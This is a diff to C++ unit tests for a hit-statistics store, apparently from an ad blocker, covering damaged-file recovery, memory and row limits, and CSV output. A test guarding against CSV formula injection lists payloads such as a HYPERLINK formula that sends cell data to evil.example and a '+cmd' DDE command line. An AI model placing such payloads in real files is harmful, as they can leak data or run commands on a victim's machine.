@@ -12,6 +12,7 @@
 #include <cstdio>
 #include <filesystem>
 #include <fstream>
+#include <regex>
 #include <string>
 #include <thread>
 #include <vector>
@@ -84,17 +85,218 @@ TEST_F(StatsStoreTest, CountsAddUpAcrossRunsAndInstances) {
     EXPECT_EQ(reader.Sums("host", 0, 100, 1).size(), 1u);
 }
 
-TEST_F(StatsStoreTest, DamagedOrUnopenableFileIsGivenUpAndMemoryCounts) {
-    std::ofstream(Path) << std::string(8192, 'x');
+TEST_F(StatsStoreTest, UnopenableFileIsGivenUpAndMemoryCounts) {
     const std::string unopenable = Folder + "/no-such-folder/" + TStatsStore::FileName;
-    for (const std::string& path : {Path, unopenable}) {
-        TStatsStore store(path);
+    {
+        TStatsStore store(unopenable);
         store.Add(Hits(10, "ads.example", 4));
-        EXPECT_NE(store.Save(), "") << path;
-        EXPECT_TRUE(store.FileGivenUp()) << path;
+        EXPECT_NE(store.Save(), "");
+        EXPECT_TRUE(store.FileGivenUp());
         store.Add(Hits(10, "ads.example", 1));
-        EXPECT_EQ(store.Save(), "") << "said once: " << path;
-        EXPECT_EQ(Total(store), 5u) << path;
+        EXPECT_EQ(store.Save(), "") << "said once";
+        EXPECT_EQ(Total(store), 5u);
+    }
+    // A reader raises, and leaves nothing behind (the asan build looks).
+    EXPECT_THROW(TStatsStore(unopenable, true), EStatsStore);
+}
+
+// A file damaged three ways: not a database, pages overwritten, cut short
+// under the running program. A reader (blinket stats) raises instead of
+// showing no hits; the program moves the file aside with the date in its
+// name, says so once, counts on into a new file, and the next run finds it
+// whole.
+TEST_F(StatsStoreTest, DamagedFileIsMovedAsideAndANewOneStarted) {
+    enum class TDamage { Garbage, Overwritten, CutShort };
+    const std::int64_t now = HourOf(std::time(nullptr));
+    const std::regex asideName(std::string(TStatsStore::FileName) + R"(\.damaged-\d{4}-\d{2}-\d{2})");
+    const auto asides = [this, &asideName] {
+        std::vector<std::string> found;
+        for (const auto& entry : std::filesystem::directory_iterator(Folder))
+            if (std::regex_match(entry.path().filename().string(), asideName)) found.push_back(entry.path().string());
+        return found;
+    };
+    for (const TDamage damage : {TDamage::Garbage, TDamage::Overwritten, TDamage::CutShort}) {
+        SCOPED_TRACE(static_cast<int>(damage));
+        std::filesystem::remove_all(Folder);
+        std::filesystem::create_directory(Folder);
+        const std::string garbage(8192, 'x');
+        if (damage == TDamage::Garbage) {
+            std::ofstream(Path) << garbage;
+        } else {
+            TStatsStore first(Path);
+            for (int i = 0; i < 600; ++i) first.Add(Hits(now - i % 3, "h" + std::to_string(i) + ".example", 5));
+            ASSERT_EQ(first.Save(), "");
+        }
+        const auto size = std::filesystem::file_size(Path);
+        if (damage == TDamage::Overwritten) {
+            std::fstream file(Path, std::ios::in | std::ios::out | std::ios::binary);
+            file.seekp(8192);
+            file << std::string(size - 8192, '\xa5');
+        }
+        if (damage != TDamage::CutShort) {
+            EXPECT_THROW(
+                {
+                    TStatsStore reader(Path, true);
+                    reader.Sums("host", 0, now + 1);
+                },
+                EStatsStore);
+        }
+
+        char* text = nullptr;
+        std::size_t textSize = 0;
+        std::FILE* said = ::open_memstream(&text, &textSize);
+        {
+            TStatsKeeper keeper(Path, 30, std::chrono::milliseconds(20));
+            keeper.ProblemOut = said;
+            if (damage == TDamage::CutShort) {
+                // Flushed here alone: no flush thread reads the file meanwhile.
+                keeper.Count(THitKind::hkHTTP, "before.example", "");
+                keeper.Flush(true);
+                EXPECT_EQ(FileTotal(), 3001u);
+                std::filesystem::resize_file(Path, size / 2);
+            } else {
+                // The flush thread reads the file through when it starts.
+                keeper.Start();
+                const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(60);
+                while (asides().empty() && std::chrono::steady_clock::now() < deadline)
+                    std::this_thread::sleep_for(std::chrono::milliseconds(10));
+            }
+            for (int i = 0; i < 3; ++i) keeper.Count(THitKind::hkHTTPS, "after.example", "");
+            keeper.Flush(true);
+            EXPECT_FALSE(keeper.Store().FileGivenUp());
+        }
+        std::fclose(said);
+        const std::string out(text, textSize);
+        std::free(text);
+
+        const std::vector<std::string> found = asides();
+        ASSERT_EQ(found.size(), 1u);
+        EXPECT_EQ(out, "blinket: the statistics file " + Path + " was damaged (" +
+                           (damage == TDamage::Garbage    ? "file is not a database"
+                            : damage == TDamage::CutShort ? "the file was cut short"
+                                                          : "database disk image is malformed") +
+                           "); it is kept as " + found[0] + " and a new one is started\n");
+        // What was there (a file cut short got its log's pages back when let go).
+        if (damage != TDamage::CutShort) {
+            EXPECT_EQ(std::filesystem::file_size(found[0]), size);
+        }
+        EXPECT_EQ(FileTotal(), 3u) << "the new file";
+        said = ::open_memstream(&text, &textSize);
+        {
+            TStatsKeeper again(Path, 30);
+            again.ProblemOut = said;
+            again.Start();
+            again.Flush(true);
+        }
+        std::fclose(said);
+        EXPECT_EQ(std::string(text, textSize), "") << "the next run finds the new file whole";
+        std::free(text);
+        EXPECT_EQ(asides().size(), 1u);
+    }
+}
+
+// Another instance moved the file aside (as it does a damaged one) while
+// this one had it open: both go on in the new file, and letting go of the
+// old one deletes nothing of the new one's (its log has the same name).
+TEST_F(StatsStoreTest, AFileMovedAsideIsFollowedToTheNewOne) {
+    TStatsStore a(Path), b(Path);
+    a.Add(Hits(10, "a.example", 1));
+    ASSERT_EQ(a.Save(), "");
+    b.Add(Hits(10, "b.example", 2));
+    ASSERT_EQ(b.Save(), "");
+    const std::string aside = Path + ".moved";
+    std::filesystem::rename(Path, aside);
+    std::filesystem::rename(Path + "-wal", aside + "-wal");
+    std::filesystem::remove(Path + "-shm");
+    a.Add(Hits(11, "a.example", 4));
+    ASSERT_EQ(a.Save(), "");
+    b.Add(Hits(11, "b.example", 8));
+    ASSERT_EQ(b.Save(), "");
+    EXPECT_EQ(FileTotal(), 12u);
+    TStatsStore old(aside, true);
+    EXPECT_EQ(Total(old), 3u);
+}
+
+// The memory table is bounded (64 MiB); what comes once it is mostly full
+// still counts: under the key it already has, else as "other".
+TEST_F(StatsStoreTest, FullMemoryTableTurnsNoHitAway) {
+    TStatsStore store("");
+    store.Add(Hits(0, "ads.example", 2, "https://news.example"));
+    std::uint64_t added = 2;
+    const std::string padding(3000, 'x');
+    for (int hour = 1; hour <= 200; ++hour) {
+        std::vector<THitCount> batch;
+        for (int i = 0; i < 150; ++i)
+            batch.push_back({hour, THitKind::hkHTTP, "h" + std::to_string(i) + ".example",
+                             "https://" + std::to_string(i) + padding, 1});
+        ASSERT_NO_THROW(store.Add(batch)) << "hour " << hour;
+        added += batch.size();
+    }
+    store.Add(Hits(0, "ads.example", 5, "https://news.example"));
+    store.Add(Hits(0, "new.example", 3));
+    added += 8;
+    const std::vector<TStatsRow> hosts = store.Sums("host", 0, 1000);
+    const auto hitsOf = [&hosts](const std::string& host) {
+        for (const TStatsRow& row : hosts)
+            if (row.Name == host) return row.Hits;
+        return std::uint64_t{0};
+    };
+    EXPECT_EQ(Total(store), added);
+    EXPECT_EQ(hitsOf("ads.example"), 7u);
+    EXPECT_EQ(hitsOf("new.example"), 0u);
+    EXPECT_GE(hitsOf(THitStatistics::OtherHosts), 3u);
+}
+
+// A page can bring a new referring site (or host) with every request: 100,000
+// of them in one hour keep no more than RowsPerHour rows and one per kind,
+// in memory and in the file; the largest counts stay exact, every hit is
+// summed, and a host flooded from many sites keeps its total.
+TEST_F(StatsStoreTest, AnHourKeepsItsLargestRowsExactlyAndSumsTheRest) {
+    constexpr std::int64_t kHour = 100;
+    const auto site = [](int i) { return "https://" + std::to_string(i) + std::string(230, 'o') + ".example"; };
+    TStatsStore store(Path), memory("");
+    std::uint64_t added = 0;
+    for (int round = 0; round < 20; ++round) {
+        std::vector<THitCount> batch;
+        for (int i = 0; i < 4000; ++i) batch.push_back({kHour, THitKind::hkHTTP, "ads.example", site(round * 4000 + i), 1});
+        for (int i = 0; i < 1000; ++i)
+            batch.push_back({kHour, THitKind::hkHTTPS, "h" + std::to_string(round * 1000 + i) + ".example", "", 1});
+        batch.push_back({kHour, THitKind::hkHTTP, "ads.example", "https://news.example", 25});
+        batch.push_back({kHour, THitKind::hkHTTPS, "track.example", "https://blog.example", 15});
+        batch.push_back({kHour + 1, THitKind::hkHTTP, "next.example", "", 1});
+        for (const THitCount& c : batch) added += c.Hits;
+        store.Add(batch);
+        ASSERT_EQ(store.Save(), "");
+        memory.Add(batch);
+    }
+    sqlite3* db = nullptr;
+    ASSERT_EQ(sqlite3_open_v2(Path.c_str(), &db, SQLITE_OPEN_READONLY, nullptr), SQLITE_OK);
+    sqlite3_stmt* rows = nullptr;
+    ASSERT_EQ(sqlite3_prepare_v2(db, "SELECT COUNT(*), MAX(LENGTH(site)) FROM hits WHERE hour = 100", -1, &rows, nullptr),
+              SQLITE_OK);
+    ASSERT_EQ(sqlite3_step(rows), SQLITE_ROW);
+    EXPECT_LE(sqlite3_column_int64(rows, 0), TStatsStore::RowsPerHour + 3);
+    EXPECT_GE(sqlite3_column_int64(rows, 0), TStatsStore::RowsPerHour);
+    EXPECT_LE(sqlite3_column_int64(rows, 1), 267);
+    sqlite3_finalize(rows);
+    sqlite3_close(db);
+
+    for (TStatsStore* kept : {&store, &memory}) {
+        EXPECT_EQ(Total(*kept), added);
+        const auto hitsOf = [kept](const char* column, const std::string& name) {
+            for (const TStatsRow& row : kept->Sums(column, kHour, kHour + 1))
+                if (row.Name == name) return row.Hits;
+            return std::uint64_t{0};
+        };
+        EXPECT_EQ(hitsOf("host", "ads.example"), 20u * (4000 + 25));
+        EXPECT_EQ(hitsOf("host", "track.example"), 20u * 15);
+        EXPECT_EQ(hitsOf("site", "https://news.example"), 20u * 25);
+        EXPECT_EQ(hitsOf("site", "https://blog.example"), 20u * 15);
+        EXPECT_GT(hitsOf("site", THitStatistics::OtherSites), 20u * 4000 - TStatsStore::RowsPerHour);
+        EXPECT_GT(hitsOf("host", THitStatistics::OtherHosts), 0u);
+        EXPECT_EQ(hitsOf("kind", "1"), 20u * (1000 + 15));
+        EXPECT_EQ(kept->Sums("host", kHour + 1, kHour + 2), (std::vector<TStatsRow>{{"next.example", 20}}));
+        EXPECT_LE(kept->Sums("site", kHour, kHour + 1).size(), std::size_t{TStatsStore::RowsPerHour + 3});
     }
 }
 
@@ -177,12 +379,12 @@ TEST_F(StatsStoreTest, KeeperFlushesEachIntervalAndAtTheEndAndPrunes) {
 }
 
 TEST_F(StatsStoreTest, KeeperSaysAFileProblemOnce) {
-    std::ofstream(Path) << std::string(8192, 'x');
+    const std::string unopenable = Folder + "/no-such-folder/" + TStatsStore::FileName;
     char* text = nullptr;
     std::size_t size = 0;
     std::FILE* said = ::open_memstream(&text, &size);
     {
-        TStatsKeeper keeper(Path, 30);
+        TStatsKeeper keeper(unopenable, 30);
         keeper.ProblemOut = said;
         for (int i = 0; i < 3; ++i) {
             keeper.Count(THitKind::hkHTTP, "ads.example", "");
@@ -193,7 +395,7 @@ TEST_F(StatsStoreTest, KeeperSaysAFileProblemOnce) {
     std::fclose(said);
     const std::string out(text, size);
     std::free(text);
-    EXPECT_NE(out.find("statistics cannot be kept in " + Path), std::string::npos) << out;
+    EXPECT_NE(out.find("statistics cannot be kept in " + unopenable), std::string::npos) << out;
     EXPECT_EQ(out.find('\n'), out.size() - 1) << "one line: " << out;
 }
 
@@ -243,6 +445,40 @@ TEST_F(StatsStoreTest, FiguresTextAndCsv) {
               "https,,2,20.0\n"
               "https-refused,,2,20.0\n"
               "this-hour,,8,80.0\n");
+}
+
+// A request names the host, and a spreadsheet opening the CSV runs a cell
+// that starts like a formula: such a name is written as text (an apostrophe
+// first, inside quotes), while plain numbers and other names stay as they are.
+TEST_F(StatsStoreTest, CsvNamesNeverBecomeFormulas) {
+    const struct {
+        const char* Name;
+        const char* Cell;
+    } cases[] = {
+        {"=hyperlink(\"http://evil.example/?\"&a1,\"x\")", "\"'=hyperlink(\"\"http://evil.example/?\"\"&a1,\"\"x\"\")\""},
+        {"=1+1", "\"'=1+1\""},
+        {"+cmd|' /c calc'!a0", "\"'+cmd|' /c calc'!a0\""},
+        {"-2+3", "\"'-2+3\""},
+        {"-", "\"'-\""},
+        {"@sum(a1:a9)", "\"'@sum(a1:a9)\""},
+        {"\tads.example", "\"'\tads.example\""},
+        {"\r=1", "\"'\r=1\""},
+        {"-12", "-12"},
+        {"+3.5", "+3.5"},
+        {"42", "42"},
+        {"ads.example", "ads.example"},
+        {"a=b.example", "a=b.example"},
+        {"track, inc.example", "\"track, inc.example\""},
+    };
+    for (const auto& c : cases) {
+        TStatsFigures figures;
+        figures.Total = 1;
+        figures.Hosts = {{c.Name, 1}};
+        figures.Sites = {{c.Name, 1}};
+        const std::string csv = StatsCsv(figures);
+        EXPECT_NE(csv.find("\nhost," + std::string(c.Cell) + ",1,100.0\nsite," + c.Cell + ",1,100.0\n"), std::string::npos)
+            << c.Name << "\n" << csv;
+    }
 }
 
 }  // namespace
